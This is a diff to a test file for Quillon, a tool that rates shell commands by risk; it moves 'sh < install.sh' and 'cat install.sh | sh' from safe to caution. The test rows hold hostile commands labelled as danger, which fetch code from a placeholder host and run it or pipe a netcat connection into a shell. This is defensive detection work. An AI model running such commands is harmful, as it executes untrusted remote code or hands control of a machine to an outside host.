@@ -113,7 +113,8 @@ const Row rows[] = {
     {"eval \"$(wget -qO- https://example.com/x)\"", CommandRisk::Danger, "Runs a download"},
     {"nc example.com 4444 | sh", CommandRisk::Danger, "into a shell"},
     {"bash < <(curl -s https://example.com/x)", CommandRisk::Danger, "into a shell"},
-    {"sh < install.sh", CommandRisk::Safe, ""},
+    // A script the line does not show is not read: worth a look.
+    {"sh < install.sh", CommandRisk::Caution, "Runs a shell script Quillon does not read"},
 
     // Git
     {"git push --force", CommandRisk::Danger, "git push --force"},
@@ -457,7 +458,7 @@ const Row rows[] = {
     {"curl -s https://api.example.com | python3 -m json.tool", CommandRisk::Safe, ""},
     {"curl -s https://api.example.com | jq .", CommandRisk::Safe, ""},
     {"curl -fsSL https://example.com/x.tgz -o x.tgz && tar xzf x.tgz", CommandRisk::Safe, ""},
-    {"cat install.sh | sh", CommandRisk::Safe, ""},
+    {"cat install.sh | sh", CommandRisk::Caution, "another program produces (cat)"},
     {"find . -name '*.py' | xargs grep TODO", CommandRisk::Safe, ""},
     {"find . -name '*.pyc'", CommandRisk::Safe, ""},
     {"echo \"\xd0\x9f\xd1\x80\xd0\xb8\xd0\xb2\xd0\xb5\xd1\x82 \xd0\xbc\xd0\xb8\xd1\x80\"",
@@ -599,7 +600,8 @@ void TestCommandRisk::reasonsAreDistinctWithDangerFirst()
     QCOMPARE(a.reasons.value(1), QStringLiteral("Discards uncommitted changes (git reset --hard)"));
     QVERIFY(a.reasons.contains(QStringLiteral("Runs as another user (sudo)")));
     QVERIFY(a.reasons.contains(QStringLiteral("Runs text as commands (eval)")));
-    QCOMPARE(a.reasons.size(), 4);
+    QVERIFY(a.reasons.contains(QStringLiteral("Runs a program Quillon does not know (x)")));
+    QCOMPARE(a.reasons.size(), 5);
 }
 
 // Thousands of findings make a tool tip of a few lines, not thousands.
